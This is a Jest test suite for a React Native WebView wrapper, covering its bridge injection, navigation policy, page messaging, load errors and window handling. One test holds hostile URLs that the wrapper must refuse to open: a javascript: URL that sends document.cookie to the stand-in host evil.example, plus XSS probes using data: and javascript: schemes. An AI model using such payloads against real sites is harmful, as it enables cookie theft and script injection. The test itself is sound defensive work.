import { act, render, screen } from '@testing-library/react-native';
import { Commands } from 'react-native-webview/src/RNCWebViewNativeComponent';

import { FakePageDocument } from '../../testing/fakes';
import { PAGE_BRIDGE } from '../ports/web-view';
import type { ScriptMessage, WebViewCallbacks, WebViewController } from '../ports/web-view';
import { DOWNLOAD_REFUSED_MESSAGE, NativeWebView, loadErrorTypeName } from './react-native-webview';

test.each([
  [-2, '', 'HOST_LOOKUP'],
  [-16, 'unsafe', 'UNSAFE_RESOURCE'],
  [3, 'SSL error: untrusted', 'FAILED_SSL_HANDSHAKE'],
  [3, 'other', 'UNKNOWN'],
  [-99, '', 'UNKNOWN'],
])('names load-error code %p (%s) %s', (code, description, name) => {
  expect(loadErrorTypeName(code, description)).toBe(name);
});

describe('NativeWebView', () => {
  function setUp(decide: WebViewCallbacks['decideNavigation'] = () => 'allow') {
    const calls: unknown[][] = [];
    let controller: WebViewController | null = null;
    const callbacks: WebViewCallbacks = {
      onCreated: (created) => (controller = created),
      onLoadStart: (url) => calls.push(['loadStart', url]),
      onLoadError: (isMainFrame, error) => calls.push(['loadError', isMainFrame, error]),
      decideNavigation: decide,
      onDocumentSpoke: (speaker) => calls.push(['spoke', speaker]),
    };
    const view = render(
      <NativeWebView
        initialUrl="https://tracking.example.com"
        userScript="page();"
        callbacks={callbacks}
      />,
      { createNodeMock: () => ({}) },
    );
    const props = () => screen.getByTestId('library-web-view').props;
    return { calls, controller: () => controller!, props, view, callbacks };
  }

  it('injects the bridge before the user script, main frame only, and lets every origin reach the policy', () => {
    const { props } = setUp();
    const page = new FakePageDocument();
    page.run(
      `window.page = function () { window.sawBridge = typeof window.${PAGE_BRIDGE.object}; };`,
    );
    page.injectBeforeContentLoaded(props().injectedJavaScriptBeforeContentLoaded);
    expect(page.global('sawBridge')).toBe('object');
    // The injection speaks first, so that calls into the page have a document to go to.
    expect(page.timeline).toEqual([
      'posted pavoreno-bridge/1:s0:',
      `event ${PAGE_BRIDGE.readyEvent}`,
    ]);
    expect(props().injectedJavaScriptBeforeContentLoadedForMainFrameOnly).toBe(true);
    expect(props().originWhitelist).toEqual(['*']);
    expect(props().source).toEqual({ uri: 'https://tracking.example.com' });
  });

  it('answers navigation decisions synchronously and cancels when the policy throws', () => {
    const answers = ['allow', 'cancel'] as const;
    let next = 0;
    const { props } = setUp((url) => {
      if (url === 'https://boom') throw new Error('policy');
      return answers[next++ % 2]!;
    });
    const decide = (url: string) => props().onShouldStartLoadWithRequest({ url });

    expect([decide('https://a'), decide('https://b'), decide('https://boom')]).toEqual([
      true,
      false,
      false,
    ]);
  });

  it("hands the decision the patched library's main-frame and gesture flags", () => {
    const asked: unknown[] = [];
    const { props } = setUp((_url, request) => {
      asked.push(request);
      return 'cancel';
    });
    props().onShouldStartLoadWithRequest({
      url: 'tel:1',
      isForMainFrame: false,
      hasGesture: false,
    });
    props().onShouldStartLoadWithRequest({ url: 'tel:2', isForMainFrame: true, hasGesture: true });
    props().onShouldStartLoadWithRequest({ url: 'tel:3' });
    expect(asked).toEqual([
      { isMainFrame: false, hasGesture: false },
      { isMainFrame: true, hasGesture: true },
      {},
    ]);
  });

  it('routes page messages to the registered handler with the sender origin', () => {
    const { props, controller } = setUp();
    const received: ScriptMessage[] = [];
    controller().addScriptHandler('appInterface', (message) => received.push(message));

    props().onMessage({
      nativeEvent: {
        data: 'pavoreno-bridge/1:s12:appInterfaceauthenticated',
        url: 'https://tracking.example.com',
      },
    });
    props().onMessage({
      nativeEvent: { data: '["authenticated"]', url: 'https://tracking.example.com' },
    });
    props().onMessage({ nativeEvent: { data: 'pavoreno-bridge/1:j5:other[]', url: 'null' } });

    expect(received).toEqual([
      { args: ['authenticated'], senderOrigin: 'https://tracking.example.com' },
    ]);
  });

  it("names the sender's document and frame, and a call into the page goes back through the reply proxy", async () => {
    const { props, controller, calls } = setUp();
    const received: ScriptMessage[] = [];
    controller().addScriptHandler('appInterface', (message) => {
      calls.push(['message']);
      received.push(message);
    });
    const data = 'pavoreno-bridge/1:s12:appInterfaceauthentication';
    const hello = 'pavoreno-bridge/1:s0:';
    const url = 'https://tracking.example.com';
    props().onMessage({
      nativeEvent: { data: hello, url, senderDocument: 5, senderIsMainFrame: true },
    });
    props().onMessage({ nativeEvent: { data, url, senderDocument: 7, senderIsMainFrame: true } });
    props().onMessage({ nativeEvent: { data, url, senderDocument: 8, senderIsMainFrame: false } });
    props().onMessage({ nativeEvent: { data, url, senderDocument: 9 } });
    props().onMessage({ nativeEvent: { data, url, senderDocument: 0, senderIsMainFrame: true } });
    expect(received.map((message) => message.sender)).toEqual([
      { documentId: 7, isMainFrame: true },
      { documentId: 8, isMainFrame: false },
      { documentId: 9, isMainFrame: false },
      undefined,
    ]);
    // Only a known main-frame sender becomes the one calls go to, and the app hears of it
    // before the message's handler does; the hello names no handler.
    expect(calls.slice(0, 3)).toEqual([
      ['spoke', { document: { documentId: 5 }, origin: url }],
      ['spoke', { document: { documentId: 7 }, origin: url }],
      ['message'],
    ]);
    expect(calls.filter((call) => call[0] === 'spoke')).toHaveLength(2);

    jest.mocked(Commands.postMessage).mockClear();
    await controller().callPage({
      fn: 'handleLoginToken',
      argumentJson: '"tok"',
      to: received[0]?.sender ? { documentId: received[0].sender.documentId } : null,
    });
    await controller().callPage({ fn: 'handleNativeNotification', argumentJson: '{}', to: null });
    // Never as script: the patched command delivers "<document>:<data>" to that document only.
    expect(jest.mocked(Commands.postMessage).mock.calls.map((call) => call[1])).toEqual([
      '7:["handleLoginToken","tok"]',
      '0:["handleNativeNotification",{}]',
    ]);
  });

  it('reports a load error once, suppresses its own error page, and skips the error page commit', () => {
    const { props, calls } = setUp();
    const preventDefault = jest.fn();

    props().onLoadStart({ nativeEvent: { url: 'https://tracking.example.com/', loading: true } });
    props().onError({ preventDefault, nativeEvent: { code: -2, description: '' } });
    props().onLoadStart({ nativeEvent: { url: 'https://tracking.example.com/', loading: false } });
    props().onLoadStart({
      nativeEvent: { url: 'https://tracking.example.com/map', loading: true },
    });

    expect(preventDefault).toHaveBeenCalled();
    expect(calls).toEqual([
      ['loadStart', 'https://tracking.example.com/'],
      ['loadError', true, { description: '', typeName: 'HOST_LOOKUP' }],
      ['loadStart', 'https://tracking.example.com/map'],
    ]);
  });

  it('keeps the URL and history from navigation events and loads URLs through the native command', async () => {
    const { props, controller } = setUp();
    await expect(controller().getUrl()).resolves.toBeNull();
    await expect(controller().canGoBack()).resolves.toBe(false);

    act(() =>
      props().onNavigationStateChange({ url: 'https://tracking.example.com/map', canGoBack: true }),
    );
    await controller().loadUrl('https://tracking.example.com/event/1');

    await expect(controller().getUrl()).resolves.toBe('https://tracking.example.com/map');
    await expect(controller().canGoBack()).resolves.toBe(true);
    expect(jest.mocked(Commands.loadUrl)).toHaveBeenCalledWith(
      expect.anything(),
      'https://tracking.example.com/event/1',
    );
  });

  it('keeps the same source object across renders, so a rebuild does not reload', () => {
    const { props, view, callbacks } = setUp();
    const first = props().source;
    view.rerender(
      <NativeWebView
        initialUrl="https://tracking.example.com"
        userScript="page();"
        callbacks={callbacks}
      />,
    );
    expect(props().source).toBe(first);
  });
  it("hands the library's render-process-gone event on", () => {
    const { props, callbacks } = setUp();
    let gone = 0;
    callbacks.onRenderProcessGone = () => (gone += 1);
    props().onRenderProcessGone({ nativeEvent: { didCrash: false } });
    expect(gone).toBe(1);
  });

  it('keeps the page unzoomable and lets no window open by itself', () => {
    const { props } = setUp();
    expect(props()).toMatchObject({
      setSupportMultipleWindows: true,
      javaScriptCanOpenWindowsAutomatically: false,
      setBuiltInZoomControls: false,
      setDisplayZoomControls: false,
      geolocationEnabled: true,
      incognito: false,
      textZoom: 100,
    });
  });

  /**
   * A page's download that is not an export, as the library's download listener takes it
   * (RNCWebViewManager.setDownloadListener, RNCWebViewModule.grantFileDownloaderPermissions):
   * from Android 10 DownloadManager saves it to the public Downloads; before, the library
   * asks for WRITE_EXTERNAL_STORAGE, which the manifest removes, so Android refuses at
   * once and the library toasts its lack-permission text.
   */
  function libraryDownload(props: Record<string, unknown>, apiLevel: number): string {
    if (apiLevel > 28) return 'saved to Downloads';
    const fallback =
      'Cannot download files as permission was denied. Please provide permission to write to storage, in order to download files.';
    return `toast: ${typeof props.lackPermissionToDownloadMessage === 'string' ? props.lackPermissionToDownloadMessage : fallback}`;
  }

  test.each([
    [28, `toast: ${DOWNLOAD_REFUSED_MESSAGE}`],
    [29, 'saved to Downloads'],
  ])('a download that is not an export on API %s ends as %s', (apiLevel, outcome) => {
    const { props } = setUp();
    expect(libraryDownload(props(), apiLevel)).toBe(outcome);
  });

  test.each([
    ['allow', 1],
    ['cancel', 0],
  ] as const)('a window request answered %s loads in the same view %s times', (answer, loads) => {
    const decided: (string | null)[] = [];
    const { props } = setUp((url) => {
      decided.push(url);
      return answer;
    });
    jest.mocked(Commands.loadUrl).mockClear();
    props().onOpenWindow({ nativeEvent: { targetUrl: 'https://tracking.example.com/help' } });
    expect(decided).toEqual(['https://tracking.example.com/help']);
    expect(jest.mocked(Commands.loadUrl).mock.calls.map((call) => call[1])).toEqual(
      loads ? ['https://tracking.example.com/help'] : [],
    );
  });

  test.each([
    'javascript://tracking.example.com/%0Afetch("https://evil.example/?"+document.cookie)',
    'JavaScript:alert(1)',
    'data:text/html,<script>alert(1)</script>',
    'intent://tracking.example.com/#Intent;scheme=https;end',
    'com.qx.pavoreno://tracking.example.com/account',
  ])('never loads a window request for %s, even when the policy allows it', (url) => {
    const { props } = setUp(() => 'allow');
    jest.mocked(Commands.loadUrl).mockClear();
    props().onOpenWindow({ nativeEvent: { targetUrl: url } });
    expect(Commands.loadUrl).not.toHaveBeenCalled();
  });

  it('keeps a window request from loading when the policy throws', () => {
    const { props } = setUp(() => {
      throw new Error('policy');
    });
    jest.mocked(Commands.loadUrl).mockClear();
    props().onOpenWindow({ nativeEvent: { targetUrl: 'https://tracking.example.com/x' } });
    expect(Commands.loadUrl).not.toHaveBeenCalled();
  });
});
